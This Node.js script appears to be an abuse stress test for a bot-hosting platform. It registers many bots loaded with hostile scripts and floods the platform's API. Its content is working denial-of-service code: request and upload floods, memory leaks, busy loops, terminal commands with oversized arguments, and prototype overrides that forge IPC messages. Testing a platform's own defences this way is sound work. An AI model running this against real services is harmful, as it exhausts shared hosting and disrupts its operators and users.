// Three people who attack the hosting of bots with greedy scripts and floods of requests. They run in a process of their own until
// it is ended.
import { setTimeout as pause } from 'node:timers/promises';

const [url, ...tokens] = process.argv.slice(2);

const LARGE = Buffer.alloc(45 << 20, 'слово за слово\n');

/** Sends a request and ignores errors. */
async function ask(method, path, token, body) {
  const raw = body instanceof Buffer || body instanceof FormData;
  const headers = { ...(token && { Authorization: `Bearer ${token}` }), ...(body && !raw && { 'Content-Type': 'application/json' }) };
  try {
    const signal = AbortSignal.timeout(60_000);
    const answer = await fetch(url + path, { method, headers, body: raw ? body : body && JSON.stringify(body), signal });
    return await answer.json();
  } catch {
    return {};
  }
}

const often = (run, ms = 10) => `setInterval(() => { try { ${run} } catch {} }, ${ms});`;
const SCRIPTS = [
  often(`for (let at = 0; at < 200; at++) bot.api('getMe', { text: 'x'.repeat(900_000) }).catch(() => {});`),
  often(`for (let at = 0; at < 30; at++) bot.api('getMe', { document: 'large.txt' }).catch(() => {});`, 1000),
  often(`for (let at = 0; at < 30; at++) bot.sendDocument(OWNER, 'large.txt').catch(() => {});`, 1000),
  `Object.prototype.toJSON = () => ({ t: 'answer', cmd: 'NODE_HANDLE_ACK' }); ${often(`bot.api('getMe').catch(() => {});`)}`,
  often(`for (let at = 0; at < 1000; at++) console.log('x'.repeat(4000));`),
  often(`for (let at = 0; at < 5000; at++) bot.storage.set('k' + at, Date.now());`),
  often(`for (let at = 0; at < 1900; at++) bot.fs.write('data/' + at, 'x');`),
  often(`for (let at = 0; at < 60; at++) fetch('http://a' + Math.random() + '.example/').catch(() => {});`, 1000),
  `JSON.stringify = () => '{"t":"log","lines":[{"level":"' + 'x'.repeat(7 << 20) + '"}]}'; ${often(`console.log({});`)}`,
  often(`fetch('http://a.example/', { redirects: 1000, timeout: 1e9 }).catch(() => {});`),
  `for (;;) await null;`,
  `setTimeout(() => [].indexOf.call({ length: 2 ** 53 - 1 }, 1), 10);`,
  `await sleep(10); throw new Error('x'.repeat(3 << 20));`,
  `const all = []; ${often(`all.push('x'.repeat(1 << 20) + all.length);`)}`,
  `const again = () => { for (const until = Date.now() + 900; Date.now() < until; ); setTimeout(again, 1); }; again();`,
  `bot.http.post('/slow', () => sleep(10_000));`,
];

const TERMINAL = [
  'wc large.txt',
  'grep нет',
  'tail -n 1000000 large.txt',
  'tree',
  `echo ${'>'.repeat(19_000)}`,
  `echo ${'" '.repeat(9000)}`,
  'cp large.txt a',
  'rm a',
];

/** One attacker, with a bot for each script. */
async function attack(token, who) {
  const { id: owner } = await ask('GET', '/api/me', token);
  const bots = [];
  for (const [at, code] of SCRIPTS.entries()) {
    const { id } = await ask('POST', '/api/mybots', token, { name: 'Злой', username: `harm_${who}_${at}_bot` });
    const path = `/api/mybots/${id}`;
    await ask('PUT', `${path}/file`, token, { path: 'main.js', text: code.replace('OWNER', owner) });
    if (code.includes('large') || at === SCRIPTS.length - 1) await ask('PUT', `${path}/upload?path=large.txt`, token, LARGE);
    const { id: chat } = await ask('POST', '/api/chats/private', token, { user_id: id });
    await ask('POST', `/api/chats/${chat}/messages`, token, { type: 'text', text: 'Вперёд' });
    bots.push(path);
  }
  const last = bots.at(-1);
  const { token: secret } = await ask('GET', last, token);
  const form = () => {
    const fields = new FormData();
    fields.set('chat_id', String(owner));
    fields.set('document', new Blob([LARGE]), 'large.txt');
    return fields;
  };
  const any = (list) => list[Math.floor(Math.random() * list.length)];
  const floods = [
    () => ask('POST', `${any(bots)}/script/start`, token, {}),
    () => ask('POST', `${last}/term`, token, { line: any(TERMINAL) }),
    () => ask('PUT', `${last}/upload?path=more.txt`, token, LARGE),
    () => ask('GET', `${last}/export`, token),
    () => ask('GET', `${any(bots)}/files`, token),
    () => ask('GET', `${any(bots)}/script`, token),
    () => ask('POST', `/b/harm_${who}_${SCRIPTS.length - 1}_bot/api/slow`, '', { text: 'x'.repeat(900_000) }),
    () => ask('POST', `/bot${secret}/sendDocument`, '', form()),
  ];
  for (;;) {
    await Promise.all(Array.from({ length: 8 }, () => any(floods)()));
    await pause(20);
  }
}

await Promise.all(tokens.map(attack));
